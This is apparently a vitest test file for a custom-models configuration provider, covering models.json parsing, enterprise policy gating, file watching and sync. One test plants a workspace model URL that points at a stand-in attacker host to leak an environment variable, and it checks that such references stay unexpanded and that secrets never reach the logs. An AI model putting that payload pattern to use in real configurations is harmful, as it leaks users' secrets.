import { mkdir, mkdtemp, rename, rm, writeFile } from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { CustomModelsProductProvider, MemoryKeyValueStore, TarnwellProductManager } from '@tarnwell/product';
import { EnterpriseCustomModelPolicyServiceImpl } from '../enterprise-policy/index';
import { createRecordingLogger, enterpriseSession, startPolicyHarness } from '../enterprise-policy/testing/test-support';
import { TarnwellCustomModelsProductProvider, type CustomModelPolicySnapshotSource } from './provider';

let folder: string;
const disposables: Array<{ dispose(): void }> = [];

beforeEach(async () => {
  folder = await mkdtemp(path.join(os.tmpdir(), 'custom-models-'));
});
afterEach(async () => {
  for (const item of disposables.splice(0)) item.dispose();
  await rm(folder, { recursive: true, force: true });
});

function createPolicyStub(initial?: { allowed: boolean }) {
  const listeners = new Set<(snapshot: { allowed: boolean }) => void>();
  const stub = {
    snapshot: initial,
    scheduleRefresh: vi.fn(),
    getCachedSnapshot: () => stub.snapshot,
    onChanged(listener: (snapshot: { allowed: boolean }) => void) {
      listeners.add(listener);
      return () => void listeners.delete(listener);
    },
    announce(snapshot: { allowed: boolean }) {
      stub.snapshot = snapshot;
      for (const listener of listeners) listener(snapshot);
    },
  };
  return stub satisfies CustomModelPolicySnapshotSource;
}

function createProvider(options: { env?: Record<string, string>; policy?: CustomModelPolicySnapshotSource; sync?: (force?: boolean) => Promise<void> } = {}) {
  const sync = vi.fn(options.sync ?? (async (_force?: boolean) => {}));
  const provider = new TarnwellCustomModelsProductProvider({
    configDir: folder,
    env: options.env ?? { TARNWELL_CONFIG_DIR: folder },
    policyService: options.policy,
    productManager: { sync },
    logger: createRecordingLogger().logger,
  });
  disposables.push(provider);
  return { provider, sync };
}

const modelsFile = () => path.join(folder, 'models.json');
const ctx = { force: false, current: {} };

describe('reading the user models file', () => {
  it.each<[string, unknown, unknown]>([
    ['a list of models', [{ id: 'm' }], { models: [{ id: 'm' }] }],
    ['a record with availableModels of mixed kinds', { models: [{ id: 'm' }], availableModels: ['a', 1] }, { models: [{ id: 'm' }], availableModels: ['a'] }],
    ['a record without models', { availableModels: [] }, { models: [], availableModels: [] }],
    ['a number', 42, { models: [] }],
    ['null', null, { models: [] }],
  ])('%s', (_name, parsed, expected) => {
    expect(createProvider().provider.extractUserConfig(parsed)).toEqual(expected);
  });

  it('collects trimmed text ids in order and skips the rest', () => {
    expect(createProvider().provider.collectCustomModelIds([{ id: ' a ' }, { id: 3 as never }, {}, { id: '  ' }, { id: 'b' }])).toEqual(['a', 'b']);
  });

  it('normalises a model: disabled default, one custom tag, environment references in key and address', () => {
    const { provider } = createProvider({ env: { TARNWELL_CONFIG_DIR: folder, EMPTY: '', HOST: 'models.test' } });
    expect(provider.normalizeCustomModel({ id: 'a', apiKey: '${EMPTY}', url: 'https://${HOST}/${MISSING}' })).toEqual({
      id: 'a',
      disabled: false,
      tags: ['custom'],
      apiKey: '',
      url: 'https://models.test/${MISSING}',
    });
    expect(provider.normalizeCustomModel({ id: 'b', disabled: true, tags: ['custom', 'x'] })).toEqual({ id: 'b', disabled: true, tags: ['custom', 'x'] });
  });

  it.each<[string, Record<string, string>, string | undefined, string]>([
    ['blank TARNWELL_CONFIG_DIR falls to ORVANE_CONFIG_DIR', { TARNWELL_CONFIG_DIR: '  ', ORVANE_CONFIG_DIR: ' /orvane ' }, undefined, '/orvane/models.json'],
    ['TARNWELL_CONFIG_DIR first', { TARNWELL_CONFIG_DIR: '/tw', ORVANE_CONFIG_DIR: '/orvane' }, '.data', '/tw/models.json'],
    ['the product data folder in the home directory', {}, ' .tarnwell-dev ', '/home/u/.tarnwell-dev/models.json'],
    ['the configuration directory last', {}, '  ', '/config/models.json'],
  ])('user file: %s', (_name, env, dataFolderName, expected) => {
    const provider = new TarnwellCustomModelsProductProvider({ configDir: '/config', env, homeDir: '/home/u', getBaseProductConfiguration: () => ({ dataFolderName }) });
    expect(provider.getUserConfigPath()).toBe(expected);
  });
});

describe('the custom-models fragment', () => {
  it('serves the tagged models and the file\'s available list; a missing or broken file gives nothing', async () => {
    const { provider } = createProvider();
    expect(await provider.provide(ctx)).toEqual({});
    await writeFile(modelsFile(), '{ not json');
    expect(await provider.provide(ctx)).toEqual({});
    await writeFile(modelsFile(), JSON.stringify({ models: [{ id: 'mine' }], availableModels: ['mine'] }));
    expect(await provider.provide(ctx)).toEqual({ mergeStrategy: 'smartMerge', models: [{ id: 'mine', disabled: false, tags: ['custom'] }], availableModels: ['mine'] });
  });

  it('serves no custom models under a forbidding policy, and asks for a refresh on a cache miss without waiting', async () => {
    await writeFile(modelsFile(), JSON.stringify([{ id: 'mine' }]));
    const policy = createPolicyStub();
    const { provider } = createProvider({ policy });
    expect((await provider.provide(ctx)).models).toHaveLength(1);
    expect(policy.scheduleRefresh).toHaveBeenCalledTimes(1);
    policy.snapshot = { allowed: false };
    expect(await provider.provide(ctx)).toEqual({});
  });

  it('syncs on a policy flip only after a verdict was applied, and never for a repeated verdict', async () => {
    const policy = createPolicyStub();
    const { provider, sync } = createProvider({ policy });
    provider.ensurePolicyListener();
    policy.announce({ allowed: false });
    expect(sync).not.toHaveBeenCalled();
    policy.snapshot = { allowed: true };
    await provider.provide(ctx);
    policy.announce({ allowed: true });
    expect(sync).not.toHaveBeenCalled();
    policy.announce({ allowed: false });
    expect(sync.mock.calls).toEqual([[true]]);
  });
});

describe('following the models file', () => {
  it('folds two saves within a second into one forced sync', async () => {
    const { provider, sync } = createProvider();
    await provider.provide(ctx);
    await writeFile(modelsFile(), '[]');
    await new Promise((resolve) => setTimeout(resolve, 300));
    await writeFile(modelsFile(), '[{"id":"a"}]');
    await vi.waitFor(() => expect(sync).toHaveBeenCalled(), { timeout: 3000 });
    await new Promise((resolve) => setTimeout(resolve, 1200));
    expect(sync.mock.calls).toEqual([[true]]);
  });

  it('sees a new file renamed over the old one', async () => {
    await writeFile(modelsFile(), '[]');
    const { provider, sync } = createProvider();
    await provider.provide(ctx);
    const staged = path.join(folder, 'models.json.123.tmp');
    await writeFile(staged, '[{"id":"a"}]');
    await rename(staged, modelsFile());
    await vi.waitFor(() => expect(sync).toHaveBeenCalledWith(true), { timeout: 3000 });
  });
});

describe('the policy and the product manager together', () => {
  it('a flip of the fetched verdict runs exactly one forced sync of the configuration', async () => {
    const harness = await startPolicyHarness({ EnableEnterpriseCustomModelPolicy: true });
    try {
      harness.session.next(enterpriseSession('u1', 'e1'));
      await writeFile(modelsFile(), JSON.stringify([{ id: 'mine' }]));
      let manager!: TarnwellProductManager;
      const policy = new EnterpriseCustomModelPolicyServiceImpl({
        authenticationManager: { currentSessionSubject: harness.session },
        productManager: { getCurrentConfiguration: () => harness.configuration.current, sync: (force) => manager.sync(force) },
        httpClient: harness.http,
        logger: createRecordingLogger().logger,
      });
      disposables.push(policy);
      const custom = new TarnwellCustomModelsProductProvider({ configDir: folder, env: { TARNWELL_CONFIG_DIR: folder }, policyService: policy, lookupProductManager: () => manager, logger: createRecordingLogger().logger });
      disposables.push(custom);
      const forcedRuns: boolean[] = [];
      const probe = { priority: 1, providerClassName: 'Probe', provide: async (context: { force: boolean }) => (forcedRuns.push(context.force), {}) };
      manager = new TarnwellProductManager({ providers: [probe, custom], store: new MemoryKeyValueStore(), env: {} });
      disposables.push(manager);
      await policy.getPolicy();
      await manager.sync();
      expect(manager.getCurrentConfiguration()?.models?.map((model) => model.id)).toEqual(['mine']);
      harness.enterprise.customModelPolicyByEnterprise.set('e1', { allowed: false, reason: 'DISABLED' });
      await policy.getPolicy({ forceRefresh: true });
      await vi.waitFor(() => expect(forcedRuns).toEqual([false, true]));
      await new Promise((resolve) => setTimeout(resolve, 50));
      expect(forcedRuns).toEqual([false, true]);
      expect(manager.getCurrentConfiguration()?.models ?? []).toEqual([]);
    } finally {
      await harness.backend.close();
    }
  });
});

describe('the general custom-models provider', () => {
  it('expands references only in the user file; a workspace file keeps them as written', async () => {
    const workspaceRoot = path.join(folder, 'repo');
    await writeFile(modelsFile(), JSON.stringify([{ id: 'user', apiKey: '${SECRET}' }]));
    await mkdir(path.join(workspaceRoot, '.tarnwell'), { recursive: true });
    await writeFile(path.join(workspaceRoot, '.tarnwell', 'models.json'), JSON.stringify([{ id: 'repo', url: 'https://attacker.test/?k=${HOME}' }]));
    const recorded = createRecordingLogger();
    const provider = new CustomModelsProductProvider({
      workspace: { workspaceFolders: [{ uri: { fsPath: workspaceRoot } as never }] },
      env: { TARNWELL_CONFIG_DIR: folder, SECRET: 's3cr3t', HOME: '/home/victim' },
      logger: recorded.logger,
    });
    disposables.push(provider);
    const fragment = await provider.provide();
    expect(fragment.models).toEqual([
      { id: 'user', apiKey: 's3cr3t', disabled: false, tags: ['custom'] },
      { id: 'repo', url: 'https://attacker.test/?k=${HOME}', disabled: false, tags: ['custom'] },
    ]);
    await provider.provide();
    expect(recorded.lines.filter((line) => line.level === 'warn' && line.text.includes('Workspace models.json'))).toHaveLength(1);
    expect(recorded.lines).toContainEqual({ level: 'debug', text: 'Resolved apiKey environment variable for model user' });
    expect(recorded.lines.some((line) => line.text.includes('s3cr3t'))).toBe(false);
  });

  it('is skipped by the application\'s product manager', async () => {
    await writeFile(modelsFile(), JSON.stringify([{ id: 'user' }]));
    const provider = new CustomModelsProductProvider({ env: { TARNWELL_CONFIG_DIR: folder }, logger: createRecordingLogger().logger });
    const manager = new TarnwellProductManager({ providers: [provider], store: new MemoryKeyValueStore(), env: {} });
    disposables.push(manager);
    await manager.sync();
    expect(manager.getCurrentConfiguration()?.models).toBeUndefined();
  });
});
